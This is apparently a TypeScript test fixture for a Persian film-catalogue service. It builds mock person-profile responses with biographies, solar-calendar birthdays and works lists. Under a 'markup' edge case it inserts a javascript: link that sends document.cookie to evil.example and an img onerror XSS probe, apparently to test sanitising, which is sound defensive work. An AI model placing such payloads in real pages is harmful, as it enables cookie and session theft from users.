import {
  CATALOGUE,
  catalogueImage,
  extraImage,
  personById,
  TEHRAN_OFFSET_MS,
  titleById,
  voteOf,
} from '../catalogue.js';

/** The actor with a long career: twelve works, eight of them with a poster, votes with ties and gaps. */
export const CAREER_PERSON = 201;
/** A crew member with one work, a short `bio` and no long biography. */
export const CREW_PERSON = 211;
/** Someone without works, known only by a wide picture. */
export const NO_WORKS_PERSON = 210;
/** A person whose answer carries no `is_favorite`. */
export const NO_FAVORITE_FIELD_PERSON = 209;
/** A person whose answer takes two seconds. */
export const SLOW_PERSON = 208;
export const SLOW_PERSON_DELAY_MS = 2000;

/** The career's long biography: headings, a list, strong and emphasised words and CR LF line ends. */
const CAREER_BIOGRAPHY_LINES = [
  '# زندگی و کار',
  '',
  'هان سو-آ در **سئول** به دنیا آمد و از *نوجوانی* به بازیگری روی آورد.',
  'نخستین نقشش را در تئاتر دانشگاه بازی کرد.',
  '',
  '## جایزه‌ها',
  '',
  '- بهترین بازیگر زن جشنوارهٔ سئول',
  '- نامزد جایزهٔ **بکسانگ**',
];

/** The biography's ending under the `markup` edge case: a link to a script address and raw markup. */
const HOSTILE_BIOGRAPHY_LINES = [
  '',
  'برای خواندن بیش‌تر [صفحهٔ رسمی او](javascript:location="https://evil.example/"+document.cookie) را ببینید.',
  '',
  '<img src=x onerror="alert(1)"> <b>پررنگ نیست</b> & "نقل‌قول"',
];

export const careerBiography = (markup: boolean) =>
  [...CAREER_BIOGRAPHY_LINES, ...(markup ? HOSTILE_BIOGRAPHY_LINES : [])].join('\r\n');

interface Work {
  id: number;
  name: string;
  poster: string;
  vote?: number;
  watch_percent?: number;
}

function catalogueWorks(origin: string, personId: number): Work[] {
  return CATALOGUE.titles
    .filter((t) => t.credits.some((c) => c.personId === personId))
    .map((t) => ({
      id: t.id,
      name: t.nameFa,
      poster: catalogueImage.poster(origin, t.id),
      vote: voteOf(t) ?? undefined,
    }));
}

/** Twelve works in the answer's order: catalogue titles first, then older works outside it. */
function careerWorks(origin: string): Work[] {
  const own = catalogueWorks(origin, CAREER_PERSON).map((w, i) => ({
    ...w,
    vote: i === 0 ? 8.1 : w.vote,
    watch_percent: i === 0 ? 40 : 0,
  }));
  // Ties at 9.2 and 8.1, gaps without a vote, four works without a poster.
  const extra: [number, string, boolean, number | undefined][] = [
    [9101, 'باران تابستانی', true, 9.2],
    [9102, 'نامه‌های قدیمی', false, 9.5],
    [9103, 'خانهٔ کنار دریا', true, undefined],
    [9104, 'شب‌های بی‌ستاره', true, 6.9],
    [9105, 'مسیر بازگشت', false, 8.8],
    [9106, 'صدای باد', true, 8.1],
    [9107, 'آخرین قطار', false, undefined],
    [9108, 'آینهٔ شکسته', false, 7.7],
    [9109, 'پل چوبی', true, 5.5],
    [9110, 'کوچهٔ بهار', true, 9.2],
    [9111, 'سایه‌های شهر', true, 7],
  ];
  const older = extra.map(([id, name, hasPoster, vote]) => ({
    id,
    name,
    poster: hasPoster ? extraImage(origin, 'poster', id) : '',
    ...(vote === undefined ? {} : { vote }),
  }));
  return [...own, ...older].slice(0, 12);
}

const SOLAR_DATE = new Intl.DateTimeFormat('fa-IR-u-ca-persian', {
  year: 'numeric',
  month: '2-digit',
  day: '2-digit',
  timeZone: 'UTC',
});

/** The people whose birthday the magazine celebrates: theirs falls on the day the service is asked. */
export const BIRTHDAY_PEOPLE = [201, 204, 210] as const;

/** Tehran's calendar day of a moment, as the UTC fields of a date: the day the service calls today. */
const tehranDay = (now: Date) => new Date(now.getTime() + TEHRAN_OFFSET_MS);

/** When a person was born: the magazine's birthdays on Tehran's today, everyone else on 14 March. */
export function birthDateOf(id: number, year: number, now = new Date()): Date {
  const today = (BIRTHDAY_PEOPLE as readonly number[]).includes(id);
  const day = tehranDay(now);
  return new Date(Date.UTC(year, today ? day.getUTCMonth() : 2, today ? day.getUTCDate() : 14));
}

/** Full years since the birth date, as on the day the service is asked. */
export function ageOn(born: Date, now = new Date()): number {
  const day = tehranDay(now);
  const before =
    day.getUTCMonth() < born.getUTCMonth() ||
    (day.getUTCMonth() === born.getUTCMonth() && day.getUTCDate() < born.getUTCDate());
  return day.getUTCFullYear() - born.getUTCFullYear() - (before ? 1 : 0);
}

/** A person's age today, or null when the birth year is not known. */
export function ageOf(id: number, now = new Date()): number | null {
  const year = personById(id)?.birthYear;
  return year ? ageOn(birthDateOf(id, year, now), now) : null;
}

/** A birth date as the service writes it: the solar calendar in Persian digits, «۱۳۷۲/۱۲/۲۳». */
const solarBirthday = (id: number, year: number) => SOLAR_DATE.format(birthDateOf(id, year));

/** The answer of "/people/info/{id}" for a person of the catalogue, or null for an unknown id. */
export function personInfo(
  origin: string,
  id: number,
  isFavorite: boolean,
  /** With the `markup` edge case: the biography and the agency carry markup. */
  markup = false,
): Record<string, unknown> | null {
  const p = personById(id);
  if (!p) return null;
  const image = catalogueImage.person(origin, id);
  const year = p.birthYear;
  const base: Record<string, unknown> = {
    id,
    name: p.nameFa,
    image,
    background: '',
    birthday: year ? solarBirthday(id, year) : '',
    age: ageOf(id) ?? 0,
    bio: `${p.nameFa} از چهره‌های شناخته‌شدهٔ سینما و تلویزیون است.`,
    biography: '',
    attributes: [
      {
        title: 'اطلاعات شخصی',
        items: [
          { label: 'نام اصلی', value: p.nameEn },
          { label: 'جنسیت', value: p.gender === 'female' ? 'زن' : 'مرد' },
          ...(year ? [{ label: 'سال تولد', value: solarBirthday(id, year).slice(0, 4) }] : []),
        ],
      },
      { title: 'شبکه‌های اجتماعی', items: [] },
    ],
    is_favorite: isFavorite,
  };
  let works: Work[];
  if (id === CAREER_PERSON) {
    works = careerWorks(origin);
    base.biography = careerBiography(markup);
    base.background = extraImage(origin, 'backdrop', 9201);
    (base.attributes as unknown[]).push({
      title: 'حرفه',
      items: [
        { label: 'آغاز فعالیت', value: '۱۳۹۳' },
        { label: 'آژانس', value: markup ? 'استودیو ماه <b>نو</b>' : 'استودیو ماه نو' },
      ],
    });
  } else if (id === CREW_PERSON) {
    const t = titleById(13)!;
    works = [
      {
        id: t.id,
        name: t.nameFa,
        poster: catalogueImage.poster(origin, t.id),
        vote: voteOf(t) ?? undefined,
      },
    ];
    base.bio = 'کارگردان و نویسنده‌ای که بیش‌تر با درام‌های تاریخی شناخته می‌شود.';
    delete base.biography;
    base.age = 0;
    base.birthday = '';
  } else if (id === NO_WORKS_PERSON) {
    works = [];
    base.background = extraImage(origin, 'backdrop', 9210);
    base.biography = '   \n\n  ';
  } else {
    works = catalogueWorks(origin, id);
    base.biography = `## درباره‌ی ${p.nameFa}\n\n${p.nameFa} بازیگر *کره‌ای* است.`;
  }
  if (id === NO_FAVORITE_FIELD_PERSON) delete base.is_favorite;
  base.posts = works;
  base.post_count = works.length;
  return base;
}
